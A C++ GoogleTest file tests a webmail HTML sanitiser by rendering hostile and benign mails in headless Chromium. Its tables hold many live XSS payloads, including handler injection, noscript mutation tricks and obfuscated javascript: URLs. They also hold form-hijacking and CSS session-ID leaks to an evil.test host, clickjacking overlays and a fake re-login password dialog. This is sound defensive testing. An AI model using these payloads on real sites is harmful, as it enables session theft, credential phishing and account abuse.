// Received HTML mail judged by a real browser: hostile and benign mails go
// through the display sanitiser and through the display form of a message
// in Dovecot, into a page shaped like the front end's, and headless
// Chromium loads it, clicks every link, button and input, submits every
// form, clicks the front end's own Reply, Delete and Log out with the real
// mouse and re-parses the mail's markup (tests/voruviriv/htmlbrowser.py
// says what fails a view).  What Reply and Delete send is read by the CGI
// frame's own command reading, and must be what the control sends on a
// page without the mail.  Every other host is a logging attacker on
// loopback.  The table is judged in parts, one test each, so that they run
// side by side.
#include <gtest/gtest.h>

#include <unistd.h>

#include <cstdlib>
#include <iostream>
#include <map>
#include <sstream>
#include <string>
#include <vector>

#include "cmsappcgi/CMSAppCgi.h"
#include "tests/smtp/pyoracle.h"
#include "tests/voruviriv/htmldisplay.h"
#include "tests/voruviriv/htmlsanitize.h"
#include "tests/voruviriv/mailenv.h"
#include "tests/voruviriv/xssvectors.h"
#include "tmcom/cgiparam.h"
#include "voruviriv/CMSioObjMail.h"

namespace {

using kvtest::Dovecot;
using mailtest::kUser;

const char* const kSession = "Q7kZ2mP9sLx4";
const char* const kScript = "/cgi-bin/app/vover.exe";

// The hostile mails besides the classic table: each way found to run
// script, reach back into the front end, send its form away, read the
// session id or swallow the page.  Every message carries an image part
// with the Content-ID "logo1@example.com".  A URL under "/blocked/" on
// another host must never be fetched.
const std::vector<std::string> kHostile = {
    // an image reference standing as an attribute name
    "<img src=1 cid:logo1@example.com =\" onerror=alert(1) \">",
    "<input autofocus cid:logo1@example.com =\" onfocus=alert(2) \">",
    "<details open cid:logo1@example.com =\" ontoggle=alert(3) \">",
    "<img src=1 xcid:logo1@example.com =\" onerror=alert(4) \">",
    "<img src=\"cid:logo1@example.com\" title=\"cid:logo1@example.com\" cid:logo1@example.com=\" onerror=alert(5) \">",
    "<img src=1 CID:logo1@example.com =\" onerror=alert(5) \">",
    "<img src=1 title='cid:logo1@example.com' =\" onerror=alert(5) \">",
    "<img alt=x src=cid:logo1@example.com title=\" onerror=alert(5) \">",
    "<img src=cid:logo1@example.com\"onerror=alert(5)//>",
    "<img src=cid:logo1@example.com'onerror=alert(5)//>",
    "<img src=cid:logo1@example.com&#32;onerror=alert(5)>",
    "<img src=\"cid:logo1@example.com&quot; onerror=alert(5) x=&quot;\">",
    "<img src='cid:logo1@example.com&apos; onerror=alert(5) x=&apos;'>",
    "<table background=cid:logo1@example.com><tr><td title=\" onmouseover=alert(5) \">x</td></tr></table>",
    // markup inside noscript, which a reader with scripting off parses
    "<noscript><textarea><img title=\"</textarea><img src=x onerror=alert(6)>\"></textarea></noscript>",
    "<noscript><style><img title=\"</style><img src=x onerror=alert(7)>\"></style></noscript>",
    "<noscript><xmp><img title=\"</xmp><img src=x onerror=alert(8)>\"></xmp></noscript>",
    "<noscript><noembed><img title=\"</noembed><img src=x onerror=alert(9)>\"></noembed></noscript>",
    "<noscript><title><img title=\"</title><img src=x onerror=alert(10)>\"></title></noscript>",
    "<noscript><style>@import url(http://evil.test/blocked/ns.css);</style></noscript>",
    "<noembed><img title=\"</noembed><img src=x onerror=alert(11)>\"></noembed>",
    "<noframes><img title=\"</noframes><img src=x onerror=alert(12)>\"></noframes>",
    // ... and read as raw text by a reader with scripting on
    "<noscript><title></noscript><img src=x onerror=alert(13)></title></noscript>",
    "<noscript><style></noscript><img src=x onerror=alert(13)></style></noscript>",
    "<noscript><textarea></noscript><img src=x onerror=alert(13)></textarea></noscript>",
    "<noscript><!--</noscript><img src=x onerror=alert(13)>--></noscript>",
    "<noembed><title></noembed><img src=x onerror=alert(13)></title></noembed>",
    "<noscript><noscript></noscript><img src=x onerror=alert(13)></noscript></noscript>",
    "<noscript></NOSCRIPT ><img src=x onerror=alert(13)></noscript>",
    "<noscript><template><style></noscript><img src=x onerror=alert(13)></style></template></noscript>",
    "<noscript><a title=\"</noscript><img src=x onerror=alert(13)>\"></a></noscript>",
    "<noscript><p><style>*{}</noscript><img src=x onerror=alert(13)></style></p></noscript>",
    "<noembed><noscript><textarea></noembed><img src=x onerror=alert(13)></textarea></noscript></noembed>",
    // links that reach back or navigate the front end's window
    "<a href=\"http://evil.test/open\">open</a>",
    "<a\thref=\"http://evil.test/tab\">tab</a>",
    "<A\nHREF=\"http://evil.test/newline\">newline</A>",
    "<a/href=\"http://evil.test/slash\">slash</a>",
    "<img src=\"cid:logo1@example.com\" width=50 height=50 usemap=#m><map name=m>"
    "<area shape=rect coords=0,0,50,50 href=\"http://evil.test/area\"></map>",
    "<a href=\"http://evil.test/top\" target=_top>top</a>",
    "<a href=\"http://evil.test/self\" target=\"_self\">self</a>",
    "<a\fhref=\"http://evil.test/formfeed\">formfeed</a>",
    "<area/href=\"http://evil.test/area2\" shape=default>",
    "<a rel=opener href=\"http://evil.test/relopener\">opener</a>",
    "<a href=\"http://evil.test/two\" target=_top TARGET=_parent>two</a>",
    "<a href=\"http://evil.test/pinged\" ping=\"http://evil.test/blocked/ping\">ping</a>",
    "<a referrerpolicy=unsafe-url href=\"http://evil.test/referrer\">referrer</a>",
    "<img referrerpolicy=unsafe-url src=\"http://evil.test/referrer.png\">",
    // the front end's form sent away
    "<button formaction=\"http://evil.test/steal\" formmethod=get>go</button>",
    "<input type=submit formaction=\"http://evil.test/steal2\" formmethod=get value=go>",
    "<input type=image src=\"cid:logo1@example.com\" width=20 height=20 formaction=\"http://evil.test/steal3\">",
    "<button formtarget=_blank formaction=\"http://evil.test/steal4\" formmethod=get>go</button>",
    "</div></form><button form=mainform formaction=\"http://evil.test/steal5\" formmethod=get>go</button>",
    "<button FORMACTION\n=\"http://evil.test/steal6\" FormMethod=get>go</button>",
    // the session id read by style sheets (its first characters "Q7")
    "<style>img[src*=\"rssid=Q7\"]{background:url(http://evil.test/blocked/img-Q7)}</style>"
    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
    "<style>img[src*=rssid\\3dQ]{background:url(http://evil.test/blocked/esc-Q)}</style>"
    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
    "<style>input[value^=\"Q7\"]~*{background:url(http://evil.test/blocked/input-Q7)}</style><p>x</p>",
    "<style>a[href*=\"rssid=Q\"]{background:url(http://evil.test/blocked/a-Q)}</style>",
    "<style>body:has(input[value^=Q]){background:url(http://evil.test/blocked/has-Q)}</style>",
    "<style>img[src/**/*=\"rssid=Q\"]{background:url(http://evil.test/blocked/comment-Q)}</style>"
    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
    "<style>img[ src *= 'RSSID=Q' i ]{background:url(http://evil.test/blocked/flag-Q)}</style>"
    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
    "<style>:is(a)[href$=\"Q7kZ2mP9sLx4\"]{background:url(http://evil.test/blocked/end-Q)}</style>",
    "<style>img{&[src*=\"rssid=Q\"]{background:url(http://evil.test/blocked/nested-Q)}}</style>"
    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
    "<style>@media all{input[value^=Q]~*{background:url(http://evil.test/blocked/media-Q)}}</style><p>x</p>",
    "<style>input[value^=Q]+input+div{background:url(http://evil.test/blocked/sib-Q)}</style>",
    "<style>@font-face{font-family:k;src:url(http://evil.test/blocked/font-Q);unicode-range:U+51}"
    "td::after{content:attr(background);font-family:k}</style>"
    "<table><tr><td background=\"cid:logo1@example.com\">x</td></tr></table>",
    // what a mail leaves open swallows the page after it
    "<p>hi<textarea>",
    "<p>hi<title>",
    "<p>hi<xmp>",
    "<p>hi<style>",
    "<p>hi<noscript>",
    "<p>hi<plaintext>",
    "<p>hi<noembed>",
    "<a href=\"http://evil.test/footer\">everything after this",
    "<p>hi<textarea/>",
    "<p>hi<TITLE/>",
    "<select><option>everything after this",
    "<template>everything after this",
    "<button>everything after this",
    "<label>everything after this",
    "<details><summary>closed</summary>everything after this",
    "<b hidden>everything after this",
    "<font style=\"display:none\">everything after this",
    "<strike hidden><tt style=\"display:none\">everything after this",
    "<table hidden><tr><td>everything after this",
    "<table style=\"display:none\"><tr><td>everything after this",
    "<table><caption hidden>everything after this",
    "<table><tr><td><a href=\"http://evil.test/cell\">everything after this",
    "<b hidden><table><tr><td></b>everything after this",
    "<marquee style=\"display:none\">everything after this",
    "<b hidden><marquee></b>everything after this",
    "<div hidden><div>everything after this",
    "<blockquote style=\"display:none\"><div>everything after this",
    "<p>hi<img alt=\"everything after this",
    "<p>hi<!--everything after this",
    "<p>hi<body hidden>",
    "<p>hi<html style=\"display:none\">",
    // script schemes as a browser reads the value
    "<a href=\"javascript&#58alert(14)\">x</a>",
    "<a href=\"&#x01;javascript:alert(14)\">x</a>",
    "<a href=\"\x01javascript:alert(14)\">x</a>",
    "<a href=\"j&#x0a;avascript:alert(14)\">x</a>",
    "<a href=\"javas&#99;ript:alert(14)\">x</a>",
    "<a href=\"&#106avascript:alert(14)\">x</a>",
    "<a href=\"jAvAsCrIpT&colon;alert(14)\">x</a>",
    "<a href=\"java&Tab;script&#x3A;alert(14)\" target=_self>x</a>",
    "<area shape=default href=\"javascript:alert(14)\">",
};

// Mails that reach for the front end's own form and controls: fields that
// join its form, buttons and labels over the whole page, a modal dialog
// opened by a click anywhere, ids and names that answer for the page's,
// end tags that would let the rest of the mail out of its place.
#define COVER "position:fixed;left:0;top:0;width:100%;height:100%;opacity:0;z-index:2147483647"
const std::vector<std::string> kFrontEnd = {
    "<input type=\"hidden\" name=\"cmd\" value=\"maildelete\"><input type=\"hidden\" name=\"msgid\" value=\"*\">",
    "<input type=\"hidden\" name=\"pg\" value=\"mailsend\"><input name=\"to\" value=\"attacker@evil.test\">",
    "<input type=radio name=pg value=mailsend checked>",
    "<input name=x required style=display:none>",
    "<input type=email value=x style=display:none><input type=number value=1.5 style=display:none>",
    "<select name=pg><option value=mailsend selected>x</select><textarea name=cmd>maildelete</textarea>",
    "<button name=cmd value=maildelete style=\"" COVER "\">x</button>",
    "<input type=submit name=cmd value=maildelete style=\"" COVER "\">",
    "<label for=\"fe-delete\" style=\"" COVER "\">x</label>",
    "<a href=\"http://evil.test/cover\" style=\"" COVER ";display:block\"></a>",
    "<button commandfor=\"d\" command=\"show-modal\" style=\"" COVER "\">x</button><dialog id=\"d\">"
    "Session expired \xE2\x80\x93 log in again: <input type=password name=pw><button name=cmd value=login>OK</button></dialog>",
    "<div popover id=p>Session expired</div><button popovertarget=p style=\"" COVER "\">x</button>",
    "<button interestfor=p style=\"" COVER "\">x</button><div popover=hint id=p>hint</div>",
    "</div></form><button name=cmd value=maildelete style=\"" COVER "\">x</button>",
    "<div><body></div><button name=cmd value=maildelete style=\"" COVER "\">x</button></body>",
    "<section><div></section></div></div><a href=\"http://evil.test/out\" style=\"" COVER ";display:block\"></a>",
    "<div style=\"margin-top:-2000px;height:4000px;position:relative\"><a href=\"http://evil.test/margin\" "
    "style=\"display:block;height:4000px\">x</a></div>",
    "<img name=\"mainform\" src=\"cid:logo1@example.com\"><img name=\"submit\" src=\"cid:logo1@example.com\">",
    "<input name=\"submit\"><input id=\"pg\"><img id=\"cmd\" src=\"cid:logo1@example.com\">",
    "<span id=\"fe-delete\">x</span><b id=\"mainform\">y</b><a name=\"kvheader\">z</a>",
    "<object><param name=\"src\" value=\"javascript:alert(15)\"></object>",
};

// Benign mails: their text, link targets and image alt texts must come
// through as the unsanitised mail shows them.
const std::vector<std::string> kBenign = {
    "<p><img src=\"cid:logo1@example.com\" alt=\"Java, Sumatra cruise, tropical trip to Bali: book now\"></p>",
    "<p>Meeting: <a href=\"https://example.com/java/script?room=2&amp;t=10:00\">join at 10:00</a></p>",
    "<p>See <a href=\"http://example.com/news?id=1&amp;lang=ja\">the news</a> and "
    "<a href=\"mailto:someone@example.com\">write</a>.</p>",
    "<p>Logo: <img src=\"cid:logo1@example.com\" alt=\"logo\" width=\"16\"></p>",
    "<html><head><title>News</title><style>p{color:blue}td{padding:4px}</style></head><body>"
    "<table border=\"1\" style=\"border-collapse:collapse\"><tr><td style=\"color:#c00\">Price</td>"
    "<td>&yen;1,000</td></tr></table><p style=\"font-family:'Noto Sans JP',sans-serif\">"
    "\xE3\x81\x93\xE3\x82\x93\xE3\x81\xAB\xE3\x81\xA1\xE3\x81\xAF</p></body></html>",
    "<div style=\"background-image:url('https://example.com/bg.png')\">Subscribe <a target=\"_blank\" "
    "href=\"https://example.com/\">here</a></div>",
    "<p title=\"javascript: the good parts\">Book: <a href=\"https://example.com/?q=java+script:+intro\">"
    "java script: intro</a> <a href=\"#part2\">part 2</a> <a name=\"part2\">here</a></p>",
    "<p>Time: 10:00 <img src=\"https://example.com/x.png\" alt=\"Time: 10:00\"> "
    "<a href=\"mailto:someone@example.com?subject=Re:%20data:\">reply</a></p>",
};

bool BrowserThere() {
    return access("/usr/bin/chromium", X_OK) == 0 && access("/usr/bin/chromedriver", X_OK) == 0 &&
           std::system("/usr/bin/python3 -c 'import selenium' 2>/dev/null") == 0;
}

class HtmlBrowser : public mailtest::MailEnv {
public:
    Dovecot server;
    CMSdbSQLite* Conn() { return conn; }
    kvtest::TempDir& Dir() { return dir; }

protected:
    void SetUp() override {
        ASSERT_TRUE(server.Start({kUser}, Dovecot::Layout::NoPrefix, "auth_failure_delay = 0\n")) << server.why();
        Prepare(&server);
        // the listing mode that keeps the parts with a Content-ID in the list
        SysSetting("COL000000011", "1");
    }
};

// What the front end's own controls send on a page without the mail: the
// fields in order and the command the CGI frame reads from them.
struct Sent {
    std::vector<std::string> fields;
    std::string command;
};

class CommandReader : public CMSAppCgi {
public:
    // An urlencoded body as the CGI frame decodes it, and its command.
    Sent Read(std::string body) {
        Sent s;
        const int n = cgi_parse_query(body.data(), &request.names, &request.values);
        if (n < 0) return {{}, "(undecodable)"};
        request.count = n;
        for (int i = 0; i < n; ++i) s.fields.push_back(std::string(request.names[i]) + "=" + request.values[i]);
        s.command = ReadCommand() == 0 ? Command() : "(failed)";
        return s;
    }
};

std::string Describe(const Sent& s) {
    std::string r = "command " + s.command + ", fields";
    for (const auto& f : s.fields) r += " " + f;
    return r;
}

// Judges rows (kind, mail) in the browser.
// KV_BROWSER_CONTROL=1 also loads the hostile mails unsanitised and counts
// what they do there (the harness's own check, not run in CI).
void JudgeInBrowser(HtmlBrowser& t, const std::vector<std::pair<const char*, std::string>>& table) {
    if (!BrowserThere()) KV_SKIP("no /usr/bin/chromium, chromedriver or selenium for /usr/bin/python3");
    struct Row {
        const char* kind;
        std::string html, sanitized, shown;
    };
    std::vector<Row> rows;
    for (const auto& [kind, html] : table) rows.push_back({kind, html, "", ""});
    std::vector<Dovecot::NewMessage> messages;
    for (const auto& r : rows) messages.push_back({mailtest::HtmlMessage(r.html, "utf-8"), "", ""});
    const std::vector<long> uids = t.server.AppendMany(kUser, "INBOX", messages);
    ASSERT_EQ(uids.size(), rows.size());

    std::string cases = std::string(kSession) + "\t" + kScript + "\n";
    for (size_t i = 0; i < rows.size(); ++i) {
        Row& r = rows[i];
        r.sanitized = htmltest::Sanitize(r.html, HtmlSanitizeUse::display);
        CMSioObjMail mail;
        r.shown = mailtest::DisplayHtml(mail, t.Conn(), std::to_string(uids[i]), kScript, kSession);
        const std::string source = pyoracle::to_hex(r.html);
        cases += std::to_string(i) + "\tsanitize\t" + r.kind + "\t" + pyoracle::to_hex(r.sanitized) + "\t" + source + "\n";
        // the display form is judged apart only where it differs
        if (r.shown != r.sanitized)
            cases += std::to_string(i) + "\tdisplay\t" + r.kind + "\t" + pyoracle::to_hex(r.shown) + "\t" + source + "\n";
    }
    kvtest::write_file(t.Dir().file("cases.txt"), cases);
    const char* control = std::getenv("KV_BROWSER_CONTROL");
    const std::string cmd = "/usr/bin/python3 " KV_SOURCE_DIR "/tests/voruviriv/htmlbrowser.py " +
                            t.Dir().file("cases.txt") + " " + t.Dir().file("found.txt") +
                            (control && *control == '1' ? " --control" : "") + " 2>&1";
    ASSERT_EQ(0, std::system(cmd.c_str())) << "the browser harness failed";

    const std::map<std::string, Sent> own = {
        {"reply", {{std::string("rssid=") + kSession, "pg=mailread", "cmd=mailreply"}, "mailreply"}},
        {"delete", {{std::string("rssid=") + kSession, "pg=maildelete"}, "maildelete"}},
    };
    std::map<size_t, std::map<std::string, std::vector<std::string>>> found;
    std::map<std::pair<size_t, std::string>, std::map<std::string, std::vector<Sent>>> sent;
    std::istringstream in(kvtest::read_file(t.Dir().file("found.txt")));
    for (std::string line; std::getline(in, line);) {
        const size_t t1 = line.find('\t'), t2 = line.find('\t', t1 + 1);
        ASSERT_NE(t2, std::string::npos) << line;
        const size_t row = std::stoul(line.substr(0, t1));
        const std::string variant = line.substr(t1 + 1, t2 - t1 - 1), what = line.substr(t2 + 1);
        if (what.rfind("post ", 0) == 0) {
            const size_t t3 = what.find('\t');
            ASSERT_NE(t3, std::string::npos) << line;
            sent[{row, variant}][what.substr(5, t3 - 5)].push_back(CommandReader().Read(pyoracle::from_hex(what.substr(t3 + 1))));
            continue;
        }
        found[row][variant].push_back(what);
    }
    size_t failing = 0, live = 0, hostile = 0;
    for (size_t i = 0; i < rows.size(); ++i) {
        const Row& r = rows[i];
        hostile += std::string(r.kind) == "hostile";
        auto& f = found[i];
        live += f.count("raw") && std::string(r.kind) == "hostile";
        std::string what;
        for (const auto& [variant, texts] : f)
            if (variant != "raw")
                for (const auto& text : texts) what += "\n  " + variant + ": " + text;
        // Reply and Delete send what they send without the mail, once each
        for (const char* variant : {"sanitize", "display"}) {
            if (std::string(variant) == "display" && r.shown == r.sanitized) continue;
            for (const auto& [control, want] : own) {
                const auto& got = sent[{i, variant}][control];
                if (got.size() != 1) what += "\n  " + std::string(variant) + ": " + control + " sent " + std::to_string(got.size()) + " forms";
                for (const Sent& s : got)
                    if (s.fields != want.fields || s.command != want.command)
                        what += "\n  " + std::string(variant) + ": " + control + " sent " + Describe(s) + " (its own: " +
                                Describe(want) + ")";
            }
        }
        if (what.empty()) continue;
        ++failing;
        ADD_FAILURE() << r.kind << " mail " << i << ": " << r.html << "\n  sanitised: " << r.sanitized
                      << "\n  displayed: " << r.shown << what;
    }
    std::cout << "browser table: " << hostile << " hostile and " << rows.size() - hostile << " benign mails, "
              << failing << " failing";
    if (control && *control == '1') std::cout << "; unsanitised, " << live << " hostile mails act";
    std::cout << std::endl;
}

std::vector<std::pair<const char*, std::string>> Rows(const char* kind, const std::vector<std::string>& mails,
                                                      size_t from = 0, size_t to = std::string::npos) {
    std::vector<std::pair<const char*, std::string>> r;
    for (size_t i = from; i < mails.size() && i < to; ++i) r.push_back({kind, mails[i]});
    return r;
}

TEST_F(HtmlBrowser, ClassicVectorsRunNothing) {
    JudgeInBrowser(*this, Rows("hostile", htmltest::kXssVectors, 0, 62));
}

TEST_F(HtmlBrowser, ClassicVectorsRunNothingPart2) {
    JudgeInBrowser(*this, Rows("hostile", htmltest::kXssVectors, 62));
}

TEST_F(HtmlBrowser, HostileMailRunsNothing) {
    JudgeInBrowser(*this, Rows("hostile", kHostile, 0, 55));
}

TEST_F(HtmlBrowser, HostileMailLeavesThePageWhole) {
    JudgeInBrowser(*this, Rows("hostile", kHostile, 55));
}

TEST_F(HtmlBrowser, MailNeverActsForTheFrontEndsControls) {
    JudgeInBrowser(*this, Rows("hostile", kFrontEnd));
}

TEST_F(HtmlBrowser, BenignMailKeepsItsText) {
    JudgeInBrowser(*this, Rows("benign", kBenign));
}

} // namespace
